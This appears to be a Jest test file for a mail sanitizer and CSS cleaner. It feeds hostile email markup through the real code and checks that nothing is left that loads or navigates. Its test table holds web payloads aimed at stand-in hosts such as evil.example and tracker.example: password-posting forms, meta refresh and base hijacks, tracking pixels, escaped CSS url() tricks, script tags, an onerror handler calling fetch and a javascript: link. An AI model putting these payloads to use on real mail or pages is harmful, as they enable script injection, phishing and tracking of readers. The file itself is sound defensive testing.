/*
 * Feeds hostile and ordinary mail markup through the real sanitizer and CSS cleaner, with nothing
 * mocked. The first suite runs a table of fragments, each holding something that could load,
 * submit or navigate, and checks the output against one broad pattern of leftovers. A single exact
 * comparison then shows what a harmless mail keeps, so a sanitizer that simply dropped everything
 * would fail. The last suite calls the CSS cleaner directly and compares its output character by
 * character.
 */
import { cleanMailCss, sanitizeMailHtml } from './mailDocument';

// Every address a document could load or go to, if anything of it were left. A link may keep its address: tapped,
// it leaves for the system browser.
const plainLink = /<a href="https:\/\/[^"]*">/g;
/**
 * Matches case-insensitively on schemes, on a bare double slash (which also catches
 * protocol-relative addresses) and on opening tags that load or submit. It has no global flag, so
 * repeated matches carry no position over from one case to the next.
 */
const outside =
  /https?:|\/\/|javascript:|target=|srcset|@import|<(form|input|button|meta|base|link|svg|iframe|object|embed|video|audio|source|script)\b/i;

describe('sanitizeMailHtml', () => {
  // The first column only names the case; the second is the markup under test. A new way to load
  // or navigate needs just another row, provided the pattern above recognises what would be left
  // of it.
  it.each([
    ['a link with target _self', '<a href="https://evil.example/login" target="_self">Sign in</a>'],
    ['a link with target _top', '<a href="https://evil.example/" target="_top">Open</a>'],
    ['a link with target _parent', '<a href="https://evil.example/" target="_parent">Open</a>'],
    ['a link with target _blank', '<a href="https://evil.example/" target="_blank" rel="opener">Open</a>'],
    ['a link with a named target', '<a href="https://evil.example/" target="app">Open</a>'],
    ['an SVG link', '<svg><a href="https://evil.example/" target="_self"><text y="20">Tap</text></a></svg>'],
    ['an SVG xlink', '<svg><a xlink:href="https://evil.example/"><rect width="9" height="9"/></a></svg>'],
    [
      'a form',
      '<form action="https://evil.example/login" method="post"><input type="password"><button>Go</button></form>',
    ],
    ['a form action on a button', '<button formaction="https://evil.example/">Go</button>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
    ['a base address', '<base href="https://evil.example/"><a href="page">Open</a>'],
    ['a base target', '<base target="_self"><a href="https://evil.example/">Open</a>'],
    ['a remote image', '<img src="https://tracker.example/open.gif" width="1" height="1">'],
    ['a protocol-relative image', '<img src="//tracker.example/open.gif">'],
    ['an image set', '<img srcset="https://tracker.example/a.png 1x, https://tracker.example/b.png 2x">'],
    ['a picture source', '<picture><source srcset="https://tracker.example/a.webp"><img alt="x"></picture>'],
    ['a background attribute', '<table background="https://tracker.example/bg.png"><tr><td>cell</td></tr></table>'],
    ['a CSS url() in a style attribute', '<p style="background: url(https://tracker.example/bg.png)">text</p>'],
    ['a quoted CSS url()', '<p style="background-image: url( \'https://tracker.example/bg.png\' )">text</p>'],
    ['a CSS image-set()', '<p style="background-image: image-set(\'https://tracker.example/a.png\' 1x)">text</p>'],
    ['an escaped CSS url()', '<p style="background: u\\72l(https://tracker.example/bg.png)">text</p>'],
    ['a CSS url() in a stylesheet', '<style>p { background: url("https://tracker.example/bg.png") }</style><p>x</p>'],
    ['an @import', '<style>@import url(https://tracker.example/s.css); p { color: red }</style>'],
    ['a bare @import', '<style>@import "https://tracker.example/s.css";</style>'],
    ['a stylesheet link', '<link rel="stylesheet" href="https://tracker.example/s.css">'],
    ['a prefetch link', '<link rel="prefetch" href="https://tracker.example/p">'],
    [
      'audio and video',
      '<audio src="https://t.example/a.mp3"></audio><video poster="https://t.example/p.png"><source src="https://t.example/v.mp4"></video>',
    ],
    [
      'a frame, an object and an embed',
      '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
    ],
    [
      'a script and a handler',
      '<script src="https://evil.example/x.js"></script><img src="cid:a" onerror="fetch(\'https://evil.example\')">',
    ],
    ['a javascript: link', '<a href="javascript:fetch(\'https://evil.example\')">Open</a>'],
  ])('%s leaves nothing that loads or navigates', (_, html) => {
    // Plain links are blanked first because their kept https address would trip the pattern. Only
    // a link whose sole attribute is href qualifies: the _self case comes out as href alone and
    // shrinks to a bare tag, while a surviving target or rel would leave the whole link in place
    // and fail the match.
    expect(sanitizeMailHtml(html).replace(plainLink, '<a>')).not.toMatch(outside);
  });

  it('keeps the text, the layout, embedded pictures and plain links of the mail', () => {
    // The title goes together with its text, whereas html, head and body lose only their tags and
    // their content stays.
    const clean = sanitizeMailHtml(
      '<html><head><title>Hidden</title><style>h1 { color: #333 } td { background: url(cid:bar) }</style></head>' +
        '<body><h1 style="font-size: 20px">Newsletter</h1><table width="600"><tr><td align="center">Cell</td></tr>' +
        '</table><img src="cid:logo" alt="Logo"><img src="data:image/png;base64,iVBORw0KGgo=" width="10">' +
        '<a href="https://shop.example/offer" target="_blank">Offer</a> <a href="mailto:help@shop.example">Mail</a>' +
        '</body></html>',
    );
    // The comparison is exact, so it also pins the serializer's form: the space after "font-size:"
    // disappears, images close with a slash, and the web link loses its target but keeps its
    // address.
    expect(clean).toBe(
      '<style>h1 { color: #333 } td { background: url(cid:bar) }</style><h1 style="font-size:20px">Newsletter</h1>' +
        '<table width="600"><tr><td align="center">Cell</td></tr></table><img src="cid:logo" alt="Logo" />' +
        '<img src="data:image/png;base64,iVBORw0KGgo=" width="10" /><a href="https://shop.example/offer">Offer</a> ' +
        '<a href="mailto:help@shop.example">Mail</a>',
    );
  });
});

describe('cleanMailCss', () => {
  // The image-set row depends on the order of replacements. The inner url() becomes none first,
  // giving image-set(none 1x, '…' 2x), which then matches up to its own closing bracket. In the
  // other order the match would stop at the bracket of url() and leave the second address behind.
  // The last row holds a backslash, so all of its CSS is dropped.
  it.each([
    ['color: red; margin: 0 auto', 'color: red; margin: 0 auto'],
    ['background: url(https://t.example/a.png) no-repeat', 'background: none no-repeat'],
    ['background: url("data:image/gif;base64,R0lGOD")', 'background: url("data:image/gif;base64,R0lGOD")'],
    ['@import url(https://t.example/s.css); p { color: red }', ' p { color: red }'],
    ["background: image-set(url('https://t.example/a.png') 1x, 'https://t.example/b.png' 2x)", 'background: none'],
    ['background: \\75 rl(https://t.example/a.png)', ''],
  ])('%s becomes %s', (css, clean) => {
    expect(cleanMailCss(css)).toBe(clean);
  });
});
